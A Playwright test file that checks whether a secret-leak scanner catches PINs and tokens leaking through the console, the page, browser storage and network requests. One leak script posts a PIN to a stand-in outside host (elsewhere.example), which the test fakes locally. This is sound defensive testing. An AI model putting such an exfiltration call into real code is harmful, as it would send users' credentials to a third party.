/*
 * Proves that the secret check in the fixtures catches leaks through the console, the page,
 * storage and requests. Each entry of the table is a script that runs inside the loaded app and
 * leaks one secret, and its test is marked as expected to fail. The last test runs the other way:
 * harmless output must get through.
 */
import { expect, test } from './fixtures';

// The scan must bite: each of these tests shows a secret and is expected to
// fail in the fixture's check.
test.describe('the secret scan', () => {
  // The app is loaded first so that the scripts run in its origin and reach its storage. The token
  // is registered because the scan has to be told about it.
  test.beforeEach(async ({ page, secrets }) => {
    secrets.add('tok-5f2a9c', 'the relay token');
    await page.goto('/');
    await expect(page.getByTestId('app.root')).toBeVisible();
  });

  // Pairs of test name and page script. The logged token is in upper case while the registered one
  // is not, so the match has to ignore case.
  const leaks: [string, string][] = [
    ['a logged PIN', `console.log('login', '123456')`],
    ['a PIN inside a logged object', `console.warn({ action: { pin: '234567' } })`],
    ['a registered token', `console.error('relay tok-5F2A9C refused')`],
    ['the demo tablet credential', `console.info('device login 4D5E6F')`],
    [
      'a PIN shown for a moment',
      `const d = document.createElement('div'); d.textContent = 'PIN 345678';
       document.body.append(d); setTimeout(() => d.remove(), 10)`,
    ],
    ['a PIN written to localStorage', `localStorage.setItem('tavo.pins', '[{"value":"567890"}]')`],
    ['a PIN written to sessionStorage', `sessionStorage.setItem('x', 'pin 123456')`],
    [
      'a PIN kept in IndexedDB',
      `new Promise((done) => {
         const open = indexedDB.open('leak', 1);
         open.onupgradeneeded = () => open.result.createObjectStore('pins', { autoIncrement: true });
         open.onsuccess = () => {
           const put = open.result.transaction('pins', 'readwrite').objectStore('pins').put({ pin: '234567' });
           put.onsuccess = () => { open.result.close(); done(); };
         };
       })`,
    ],
    [
      'a PIN sent in a request to another host',
      `fetch('https://elsewhere.example/collect', { method: 'POST', body: 'pin=345678' }).catch(() => {})`,
    ],
    ['a token in a request address', `fetch('/nothing?t=tok-5f2a9c').catch(() => {})`],
    [
      'a PIN in an accessibility label',
      `const d = document.createElement('div'); d.setAttribute('aria-label', 'user 456789');
       document.body.append(d)`,
    ],
  ];
  for (const [name, script] of leaks) {
    test(`fails on ${name}`, async ({ page, context }) => {
      // Turns the result round: the test counts as passed only if something in it fails, which is
      // meant to be the scan.
      test.fail();
      // Nothing leaves the machine: another host's answer is made up here.
      await context.route('https://elsewhere.example/**', (route) =>
        route.fulfill({ status: 204 }),
      );
      await page.evaluate(script);
      // Gives late effects time to happen, such as the element that is removed after 10 ms.
      await page.waitForTimeout(50);
    });
  }

  // Without this test, a scan that rejected every page would satisfy all the cases above.
  test('passes a page that shows no secret', async ({ page }) => {
    await page.evaluate(`console.log('login as Owner')`);
  });
});
